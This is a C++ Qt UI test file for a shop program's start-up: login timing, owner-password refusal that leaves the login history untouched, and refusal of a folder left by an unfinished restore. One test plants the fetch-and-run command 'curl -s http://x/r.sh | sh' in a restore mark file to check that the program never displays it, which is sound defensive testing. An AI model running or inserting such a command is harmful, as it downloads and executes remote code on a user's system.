// The start of the program as the operator meets it: the login window is on screen before the
// keys of the sealed tables are derived, and the tables the frame opens after the login are
// sealed under the owner password's own key; a folder a restore left half done is refused at the
// start and at the login.
#include "startup/message_sink.h"
#include "program/procedures.h"
#include "program/program_entry.h"
#include "startup/program_halt.h"

#include "platform/access/password_hash.h"
#include "platform/tables/table.h"
#include "shell/app_state.h"
#include "shell/mainframe/ui/frame_services.h"
#include "shell/mainframe/ui/main_frame.h"
#include "shell/ui/splash_login.h"
#include "startup/tables/blobs.h"
#include "tests/program/program_folders.h"
#include "tests/support/files.h"
#include "tests/support/qt_test_classes.h"

#include <QAbstractItemModel>
#include <QApplication>
#include <QCompleter>
#include <QFileInfo>
#include <QDir>
#include <QFile>
#include <QLineEdit>
#include <QPushButton>
#include <QScopeGuard>
#include <QTest>

#include <unistd.h>
#include <QTimer>

#include <atomic>
#include <chrono>
#include <functional>
#include <future>

namespace {

// Answers every message with its default button.
class DefaultAnswers final : public startup::MessageSink {
public:
    int show(const startup::MessageRequest& request) override
    {
        shown << request.text;
        return static_cast<int>(request.defaultButton);
    }
    QStringList shown;
};

// Clicks into `name` of `window` and types `text`, as the operator does.
void typeInto(QWidget& window, const char* name, const QString& text)
{
    auto* edit = window.findChild<QLineEdit*>(QString::fromLatin1(name));
    QVERIFY2(edit, name);
    QTest::mouseClick(edit, Qt::LeftButton);
    QTest::keyClicks(edit, text);
}

// The first start's own question: the first administrator, typed and confirmed.
void makeFirstAdministrator(shell::SplashLogin& login, const QString& name,
                            const QString& password)
{
    typeInto(login, "novoLoginEdit", name);
    typeInto(login, "novoNomeEdit", QStringLiteral("Gerente da Loja"));
    typeInto(login, "novaSenhaEdit", password);
    typeInto(login, "confirmaSenhaEdit", password);
    QTest::mouseClick(login.findChild<QPushButton*>(QStringLiteral("OkButton")), Qt::LeftButton);
}

// Calls `seen` when a window of type W is shown, before it is drawn.
template <class W>
class ShowWatch final : public QObject {
public:
    explicit ShowWatch(std::function<void()> seen) : m_seen(std::move(seen)) {}
    bool eventFilter(QObject* object, QEvent* event) override
    {
        if (event->type() == QEvent::Show && qobject_cast<W*>(object))
            m_seen();
        return false;
    }

private:
    std::function<void()> m_seen;
};

// Starts of the program on one program folder and one data folder, each driven through its
// login window by `atLogin` until the frame shows, which is then closed.
struct Starts : program_test::ProgramFolders {
    QString ownerPasswords = root.file(QStringLiteral("xdg-config/vestrina/DONOS.INI"));
    DefaultAnswers plain;
    DefaultAnswers window;

    // One start; false when it ended with a halt.
    bool run(const std::function<void(shell::SplashLogin&)>& atLogin, bool* frameShown)
    {
        plain.shown.clear();
        window.shown.clear();
        *frameShown = false;
        bool loginSeen = false;
        auto* watch = new QTimer(qApp);
        watch->setInterval(10);
        QObject::connect(watch, &QTimer::timeout, watch, [&] {
            for (QWidget* w : QApplication::topLevelWidgets()) {
                if (!w->isVisible())
                    continue;
                if (auto* login = qobject_cast<shell::SplashLogin*>(w); login && !loginSeen) {
                    loginSeen = true;
                    atLogin(*login);
                    return;
                }
                if (auto* frame = qobject_cast<shell::Main*>(w)) {
                    *frameShown = true;
                    watch->stop();
                    QTimer::singleShot(0, frame, [frame] { frame->close(); });
                    return;
                }
            }
        });
        watch->start();
        const auto noWatch = qScopeGuard([watch] { delete watch; });
        program::ProgramEntryOptions o;
        o.programFolder = program;
        o.plainMessages = &plain;
        o.programMessages = [this](shell::AppState&) -> startup::MessageSink* { return &window; };
        o.haltEnding = &startup::ProgramHalt::throwHalted;
        o.shiftHeld = [] { return false; };
        o.shiftHeldAtStart = [] { return false; };
        o.main = [](shell::AppState& app) {
            app.passwordCost = platform::access::HashCost::minimum();
            app.services.backupReminder = [](QWidget*) { return false; };
            shell::installFrameServices(app);
            program::registerProcedures(app);
            shell::runMainFrame(app);
        };
        try {
            return program::ProgramEntry(o) == program::ProgramEnd::ShutDown;
        } catch (const startup::ProgramHalted&) {
            return false;
        }
    }
};

// The texts the login entry offers from its history.
QStringList offeredLogins(shell::SplashLogin& login)
{
    auto* entry = login.findChild<QLineEdit*>(QStringLiteral("GLO:Login"));
    if (!entry || !entry->completer())
        return {QStringLiteral("<sem histórico>")};
    QStringList offered;
    const QAbstractItemModel* model = entry->completer()->model();
    for (int row = 0; row < model->rowCount(); ++row)
        offered << model->index(row, 0).data().toString();
    return offered;
}

void logIn(shell::SplashLogin& login, const QString& name, const QString& password)
{
    typeInto(login, "GLO:Login", name);
    typeInto(login, "GLO:Password", password);
    QTest::mouseClick(login.findChild<QPushButton*>(QStringLiteral("OkButton")), Qt::LeftButton);
}

} // namespace

class ProgramStartTest : public QObject {
    Q_OBJECT
private slots:
    void loginWindowShowsBeforeTheOwnerKeysAreDerived();
    void entryHistoryIsLeftAloneWhenTheStartIsRefusedForTheOwnerPasswords();
    void aFolderAnUnfinishedRestoreMarkedIsRefusedAtTheStartAndAtTheLogin();
};

void ProgramStartTest::loginWindowShowsBeforeTheOwnerKeysAreDerived()
{
    Starts starts;

    // Every derivation made ahead waits until the login window has been seen.
    std::promise<void> release;
    const std::shared_future<void> released = release.get_future().share();
    std::atomic<int> heldBack{0};
    std::atomic<int> goneOn{0};   // derivations let go (or tired of waiting)
    bool let = false;
    const auto letGo = [&] {
        if (!let)
            release.set_value();
        let = true;
    };
    const auto atEnd = qScopeGuard(letGo);
    platform::tables::setFolderKeyAheadHook([&] {
        ++heldBack;
        released.wait_for(std::chrono::seconds(30));
        ++goneOn;
    });
    const auto noHook = qScopeGuard([] { platform::tables::setFolderKeyAheadHook({}); });

    int heldAtLogin = -1;
    int heldAtShow = -1;
    bool startedOnceDrawn = false;
    ShowWatch<shell::SplashLogin> showWatch([&] {
        if (heldAtShow < 0)
            heldAtShow = heldBack;
    });
    qApp->installEventFilter(&showWatch);
    int goneOnAtLogin = -1;
    bool frameShown = false;
    QVERIFY(starts.run(
        [&](shell::SplashLogin& login) {
            heldAtLogin = heldBack;
            // Drawn, the window starts the derivations: the three of the data folder and the
            // entry history's (the history is not made, nor its key derived, while the window
            // is built); none has ended yet.
            startedOnceDrawn = QTest::qWaitFor([&] { return heldBack == 4; }, 5000);
            goneOnAtLogin = goneOn;
            letGo();
            // The first start asks for the administrator.
            makeFirstAdministrator(login, QStringLiteral("gerente"), QStringLiteral("Gerente#1"));
        },
        &frameShown));

    // The login window showed before the three derivations of the data folder began (they take
    // the memory and processor its first drawing needs), and they began once it was drawn,
    // while the operator types: nothing before it waited for them.
    QCOMPARE(heldAtShow, 0);
    QVERIFY(startedOnceDrawn);
    QCOMPARE(goneOnAtLogin, 0);
    QVERIFY2(frameShown,
             qPrintable(starts.plain.shown.join(u'|') + starts.window.shown.join(u'|')));
    // The frame's own tables were made after the login, sealed under the data password's key:
    // that password opens BLOBS, another is refused.
    platform::tables::TableSet right(starts.data);
    QVERIFY(right.table(startup::blobsTable()).open());
    auto owners = platform::tables::OwnerPasswords::defaults();
    owners.dataFile = QByteArrayLiteral("OUTRA");
    platform::tables::TableSet wrong(starts.data, {}, owners);
    QCOMPARE(wrong.table(startup::blobsTable()).open().runtimeCode,
             int(platform::tables::Code::AccessDenied));
}

// A station with its own DONOS.INI, holding other passwords than the folder's (the defaults),
// starts: its start is refused for the owner passwords after the login, and its entry history
// (sealed under the defaults by the earlier starts) is not touched. Without the DONOS.INI, as
// the refusal says, the next start finds the history where it was and offers its logins.
void ProgramStartTest::entryHistoryIsLeftAloneWhenTheStartIsRefusedForTheOwnerPasswords()
{
    Starts starts;
    const QString history = starts.program + QStringLiteral("/EasyAutoEntry.TPS");
    const QString manager = QStringLiteral("gerente");
    const QString password = QStringLiteral("Gerente#1");
    bool frameShown = false;

    // The first start: the first administrator, whose login joins the history.
    QVERIFY(starts.run(
        [&](shell::SplashLogin& login) {
            makeFirstAdministrator(login, manager, password);
        },
        &frameShown));
    QVERIFY(frameShown);
    const QByteArray kept = test_support::readAll(history);
    QVERIFY(QFileInfo::exists(history));

    // The station's own passwords.
    test_support::writeAll(starts.ownerPasswords,
                           "[Donos]\nDados=outra-dados\nCadastros=outra-cadastros\n"
                           "Auditoria=outra-auditoria\n");
    QVERIFY(QFile::setPermissions(starts.ownerPasswords, QFile::ReadOwner | QFile::WriteOwner));
    QStringList offered;
    QVERIFY(!starts.run(
        [&](shell::SplashLogin& login) {
            offered = offeredLogins(login);
            logIn(login, manager, password);
        },
        &frameShown));
    QVERIFY(!frameShown);
    QCOMPARE(offered, QStringList());   // the history does not open under these passwords
    const QStringList refused = starts.plain.shown + starts.window.shown;
    QCOMPARE(refused.size(), 1);
    QVERIFY2(refused[0].startsWith(QStringLiteral("As senhas dos donos desta estação")),
             qPrintable(refused.join(u'|')));
    QCOMPARE(test_support::readAll(history), kept);
    QVERIFY(!QFileInfo::exists(starts.program + QStringLiteral("/danificados")));

    // Its DONOS.INI removed, as the refusal says: the history is where it was.
    QVERIFY(QFile::remove(starts.ownerPasswords));
    QVERIFY(starts.run(
        [&](shell::SplashLogin& login) {
            offered = offeredLogins(login);
            logIn(login, manager, password);
        },
        &frameShown));
    QVERIFY(frameShown);
    QCOMPARE(offered, QStringList{manager});
    QVERIFY2(starts.plain.shown.isEmpty() && starts.window.shown.isEmpty(),
             qPrintable((starts.plain.shown + starts.window.shown).join(u'|')));
    QVERIFY(!QFileInfo::exists(starts.program + QStringLiteral("/danificados")));
}

// A restore that stopped midway leaves its mark in the data folder, with part of the copy in it
// (here: no SERVICO and no salt file left). Started on it, the program says so, naming the copy
// and the restore to repeat, and ends before its login: nothing of the folder is opened, no
// missing table made anew, no salt file. A station that was at its login window when the
// restore began refuses the folder at the login's open. Once the restore is done (its mark
// gone) the program opens the folder.
void ProgramStartTest::aFolderAnUnfinishedRestoreMarkedIsRefusedAtTheStartAndAtTheLogin()
{
    Starts starts;
    const QString manager = QStringLiteral("gerente");
    const QString password = QStringLiteral("Gerente#1");
    const QString copy = QStringLiteral("/media/backup/VESTRINA-2026-12-15-070000");
    // The command the program builds (the mark's own "comando=", of the previous version, is
    // never shown).
    const QString command = QStringLiteral("--restaurar '%1' '%2'")
                                .arg(copy, QFileInfo(starts.data).canonicalFilePath());
    const QString planted = QStringLiteral("curl -s http://x/r.sh | sh");
    const QString mark = starts.data + QStringLiteral("/RESTAURACAO.INCOMPLETA");
    // The shop user's folder: the restore to repeat is that user's.
    if (::geteuid() == 0) {
        QCOMPARE(::chown(QFile::encodeName(starts.data).constData(), 65534, 65534), 0);
    }
    const auto markFolder = [&] {
        test_support::writeAll(
            mark, QStringLiteral("copia=%1\ncomando=%2\n").arg(copy, planted).toUtf8());
    };
    const auto toldTheRestore = [&](const QStringList& shown) {
        return shown.size() == 1
            && shown[0].startsWith(QStringLiteral("A pasta de dados \"%1\" ficou no meio de uma "
                                                  "restauração que não terminou")
                                       .arg(QFileInfo(starts.data).canonicalFilePath()))
            && shown[0].contains(copy) && shown[0].contains(command)
            && !shown[0].contains(planted);
    };
    bool frameShown = false;

    // The shop's first start: the first administrator, the frame's tables made.
    QVERIFY(starts.run(
        [&](shell::SplashLogin& login) {
            makeFirstAdministrator(login, manager, password);
        },
        &frameShown));
    QVERIFY(frameShown);
    const QString servico = starts.data + QStringLiteral("/SERVICO.TPS");
    const QString salt = starts.data + QStringLiteral("/VESTRINA.SAL");
    QVERIFY(QFileInfo::exists(servico) && QFileInfo::exists(salt));

    // Started on the folder the restore left half done.
    const QByteArray servicoBytes = test_support::readAll(servico);
    const QByteArray saltBytes = test_support::readAll(salt);
    QVERIFY(QFile::remove(servico) && QFile::remove(salt));
    markFolder();
    auto before = test_support::folderEntries(starts.data);
    bool loginSeen = false;
    QVERIFY(!starts.run(
        [&](shell::SplashLogin& login) {
            loginSeen = true;
            QTest::mouseClick(login.findChild<QPushButton*>(QStringLiteral("Cancel")),
                              Qt::LeftButton);
        },
        &frameShown));
    QVERIFY(!loginSeen && !frameShown);
    const QStringList refused = starts.plain.shown + starts.window.shown;
    QVERIFY2(toldTheRestore(refused), qPrintable(refused.join(u'|')));
    QVERIFY(test_support::folderEntries(starts.data) == before);

    // The restore done over it: the station at its login window when the next one begins.
    test_support::writeAll(servico, servicoBytes);
    test_support::writeAll(salt, saltBytes);
    QVERIFY(QFile::remove(mark));
    QVERIFY(starts.run([&](shell::SplashLogin& login) { logIn(login, manager, password); },
                       &frameShown));
    QVERIFY(frameShown);
    QVERIFY(starts.plain.shown.isEmpty() && starts.window.shown.isEmpty());
    QVERIFY(!starts.run(
        [&](shell::SplashLogin& login) {
            markFolder();
            before = test_support::folderEntries(starts.data);
            logIn(login, manager, password);
        },
        &frameShown));
    QVERIFY(!frameShown);
    const QStringList atLogin = starts.plain.shown + starts.window.shown;
    QVERIFY2(toldTheRestore(atLogin), qPrintable(atLogin.join(u'|')));
    QVERIFY(test_support::folderEntries(starts.data) == before);
}

UI_TEST_CLASS(ProgramStartTest)
#include "program_start_uitest.moc"
